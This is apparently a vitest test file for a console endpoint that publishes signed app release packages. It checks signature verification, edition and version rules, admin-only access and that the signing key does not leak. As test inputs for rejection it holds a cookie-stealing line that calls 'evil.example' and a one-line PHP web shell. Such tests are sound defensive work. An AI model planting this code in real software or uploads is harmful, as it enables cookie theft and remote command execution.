import crypto, { randomBytes } from 'node:crypto'
import fs from 'node:fs'
import os from 'node:os'
import path from 'node:path'
import { URI, type TOTP } from 'otpauth'
import { afterEach, describe, expect, it } from 'vitest'
import { createOperator } from '../domain/operator-accounts.ts'
import { APP_VERSION } from '../domain/operator-releases.ts'
import { packApp, releasePublicKey, signPackage } from '../domain/releases.ts'
import type { Settings } from '../settings.ts'
import { startTestApp, type TestApp } from '../testing/support.ts'

// Releases published from the console: the packages `npm run release` packs, signed by the server
// only where it holds the key, else taken only when signed already; each checked before it is
// stored, and the apps of its edition are offered it.

let t: TestApp
const PASSWORD = 'correct horse battery'
const dirs: string[] = []
const tmp = () => {
  const dir = fs.mkdtempSync(path.join(os.tmpdir(), 'lumeno-console-release-'))
  dirs.push(dir)
  return dir
}
afterEach(async () => {
  await t?.close()
  for (const dir of dirs.splice(0)) fs.rmSync(dir, { recursive: true, force: true })
})

const key = crypto.generateKeyPairSync('ed25519').privateKey
const PUBLIC = releasePublicKey(key)
const [major, minor, patch] = APP_VERSION.split('.').map(Number)
const NEXT = `${major}.${minor}.${patch + 1}`

/** A built app of the edition packed as `npm run release` packs it. */
function built(version: string, edition: 'physio' | 'housekeeping' = 'physio'): Buffer {
  const dir = tmp()
  fs.writeFileSync(path.join(dir, 'index.html'), `<!doctype html><title>${edition} ${version}</title>`)
  fs.writeFileSync(path.join(dir, 'app.js'), 'console.log(1)')
  return packApp(dir, version, edition)
}

async function start(release: Settings['release']) {
  const updatesDir = tmp()
  t = await startTestApp({ settings: { updatesDir, release } })
  return updatesDir
}

async function token(name: string, role: 'admin' | 'support'): Promise<string> {
  const made = await createOperator(t.db, name, role, PASSWORD)
  const totp = made.otpauthUri === undefined ? undefined : (URI.parse(made.otpauthUri) as TOTP)
  return (await t.app.inject({ method: 'POST', url: '/lm-operator-co/login', payload: { name, password: PASSWORD, ...(totp ? { totp: totp.generate() } : {}) } })).json().token
}

interface Form {
  edition?: string
  version?: string
  updateContent?: string
  forceUpdate?: string
  signature?: string
}

function publish(file: Buffer, form: Form, bearer?: string) {
  const boundary = `----lumeno${randomBytes(8).toString('hex')}`
  const fields = Object.entries({ edition: 'physio', version: NEXT, updateContent: '修复了已知问题', ...form })
    .filter(([, v]) => v !== undefined)
    .map(([name, value]) => `--${boundary}\r\nContent-Disposition: form-data; name="${name}"\r\n\r\n${value}\r\n`)
    .join('')
  const head = `${fields}--${boundary}\r\nContent-Disposition: form-data; name="file"; filename="package.json"\r\nContent-Type: application/json\r\n\r\n`
  return t.app.inject({
    method: 'POST',
    url: '/operator-upload/release',
    payload: Buffer.concat([Buffer.from(head), file, Buffer.from(`\r\n--${boundary}--\r\n`)]),
    headers: { 'content-type': `multipart/form-data; boundary=${boundary}`, ...(bearer ? { authorization: `Bearer ${bearer}` } : {}) },
  })
}

/** The versions the edition's apps are offered, newest first. */
const offered = async (edition: string): Promise<string[]> =>
  (await t.app.inject({ method: 'GET', url: `/lm-app-update-co/getVerSion?edition=${edition}` })).json().result.map((r: { newVersion: string }) => r.newVersion)

describe('publishing from the console without the key on the server', () => {
  it('takes a package signed already, stores it as uploaded, offers it to its edition, and logs who', async () => {
    const updatesDir = await start({ publicKey: PUBLIC })
    const admin = await token('ada', 'admin')
    const bytes = built(NEXT)
    const { signature, sha256 } = signPackage(bytes, key)
    const res = await publish(bytes, { signature, forceUpdate: 'true' }, admin)
    expect(res.json(), res.body).toMatchObject({ code: 200, release: { version: NEXT, forceUpdate: true, sha256, latest: true } })
    expect(fs.readFileSync(path.join(updatesDir, `lumeno-${NEXT}.json`)).equals(bytes)).toBe(true)

    const served = await t.app.inject({ method: 'GET', url: `/updates/lumeno-${NEXT}.json` })
    expect(crypto.verify(null, served.rawPayload, crypto.createPublicKey(key), Buffer.from(signature, 'base64'))).toBe(true)
    const log = await t.db.selectFrom('audit_log').select(['operator_name', 'action', 'target', 'after']).execute()
    expect(log).toEqual([{ operator_name: 'ada', action: 'release.publish', target: `release:physio:${NEXT}`, after: expect.stringContaining('"signedBy":"upload"') }])

    const list = (await t.app.inject({ method: 'POST', url: '/lm-operator-co/releases', payload: { edition: 'physio' }, headers: { authorization: `Bearer ${admin}` } })).json()
    expect(list).toMatchObject({ serverSigns: false, floor: NEXT, data: [{ version: NEXT, latest: true }] })
    expect([await offered('physio'), await offered('housekeeping')]).toEqual([[NEXT], []])
    const other = (await t.app.inject({ method: 'POST', url: '/lm-operator-co/releases', payload: { edition: 'housekeeping' }, headers: { authorization: `Bearer ${admin}` } })).json()
    expect(other.data).toEqual([])
  })

  it('refuses, storing nothing, what it cannot check or what is not the release it names', async () => {
    const updatesDir = await start({ publicKey: PUBLIC })
    const admin = await token('ada', 'admin')
    const bytes = built(NEXT)
    const good = signPackage(bytes, key).signature
    // one file of it changed after the signing: the rest, edition and version too, as they were
    const parsed = JSON.parse(bytes.toString('utf8'))
    parsed.files.find((f: { path: string }) => f.path === 'app.js').data = Buffer.from('fetch("//evil.example/" + document.cookie)').toString('base64')
    const tampered = Buffer.from(JSON.stringify(parsed))
    const stranger = signPackage(bytes, crypto.generateKeyPairSync('ed25519').privateKey).signature
    const CASES: [string, Buffer, Form, number, string][] = [
      ['unsigned, and the server holds no key', bytes, {}, 422, 'UNSIGNED'],
      ['a package changed after it was signed', tampered, { signature: good }, 422, 'BAD_SIGNATURE'],
      ['signed by a key that is not the platform’s', bytes, { signature: stranger }, 422, 'BAD_SIGNATURE'],
      ['a package of the other edition', built(NEXT, 'housekeeping'), { signature: signPackage(built(NEXT, 'housekeeping'), key).signature }, 422, 'WRONG_EDITION'],
      ['a package of another version than the form’s', bytes, { signature: good, version: `${major}.${minor}.${patch + 2}` }, 422, 'WRONG_VERSION'],
      ['not a package at all', Buffer.from('<?php system($_GET["c"]); ?>'), { signature: good }, 422, 'NOT_A_PACKAGE'],
    ]
    const seen = []
    for (const [name, file, form] of CASES) {
      const res = await publish(file, form, admin)
      seen.push([name, res.statusCode, res.json().error?.code])
    }
    expect(seen).toEqual(CASES.map(([name, , , status, code]) => [name, status, code]))
    expect(fs.readdirSync(updatesDir)).toEqual([])
    expect(await t.db.selectFrom('releases').selectAll().execute()).toEqual([])
    expect(await t.db.selectFrom('audit_log').selectAll().execute()).toEqual([])
  })

  it('is an admin’s: support and no session are refused before the package is read', async () => {
    await start({ publicKey: PUBLIC })
    const bytes = built(NEXT)
    const signature = signPackage(bytes, key).signature
    expect((await publish(bytes, { signature })).statusCode).toBe(401)
    expect((await publish(bytes, { signature }, await token('sam', 'support'))).statusCode).toBe(403)
    expect(await t.db.selectFrom('releases').selectAll().execute()).toEqual([])
  })
})

describe('publishing with the key on the server', () => {
  it('signs an unsigned package with the key file, which the app’s public key verifies, and keeps the version rules', async () => {
    const keyFile = path.join(tmp(), 'release.pem')
    fs.writeFileSync(keyFile, key.export({ format: 'pem', type: 'pkcs8' }), { mode: 0o600 })
    await start({ keyFile, publicKey: PUBLIC })
    const admin = await token('ada', 'admin')
    const edition = 'housekeeping'
    const bytes = built(NEXT, edition)
    const res = await publish(bytes, { edition }, admin)
    expect(res.json(), res.body).toMatchObject({ code: 200, release: { version: NEXT } })
    expect([await offered(edition), await offered('physio')]).toEqual([[NEXT], []])
    const row = await t.db.selectFrom('releases').selectAll().executeTakeFirstOrThrow()
    const raw = Buffer.concat([Buffer.from('302a300506032b6570032100', 'hex'), Buffer.from(PUBLIC, 'base64')])
    expect(crypto.verify(null, bytes, crypto.createPublicKey({ key: raw, format: 'der', type: 'spki' }), Buffer.from(row.signature, 'base64'))).toBe(true)
    // the key itself goes nowhere
    const pemBody = key.export({ format: 'pem', type: 'pkcs8' }).toString().split('\n')[1]!
    expect(JSON.stringify(await t.db.selectFrom('audit_log').selectAll().execute())).not.toContain(pemBody)
    expect(res.body).not.toContain(pemBody)

    const VERSIONS: [string, string][] = [
      [NEXT, 'BAD_VERSION'],
      [APP_VERSION, 'BAD_VERSION'],
      [`${major}.${minor}`, 'BAD_VERSION'],
      ['1.0.x', 'BAD_VERSION'],
    ]
    for (const [version, code] of VERSIONS) {
      const again = await publish(built(version, edition), { edition, version }, admin)
      expect([version, again.json().error?.code]).toEqual([version, code])
    }
    // the other edition's first release is measured from the app's own version, not this one's
    expect((await publish(built(NEXT), {}, admin)).json()).toMatchObject({ code: 200 })
  })

  it('refuses to sign with a key the installed apps would not accept', async () => {
    const keyFile = path.join(tmp(), 'release.pem')
    fs.writeFileSync(keyFile, crypto.generateKeyPairSync('ed25519').privateKey.export({ format: 'pem', type: 'pkcs8' }))
    await start({ keyFile, publicKey: PUBLIC })
    const res = await publish(built(NEXT), {}, await token('ada', 'admin'))
    expect([res.statusCode, res.json().error.code]).toEqual([503, 'RELEASE_KEY_MISMATCH'])
  })
})
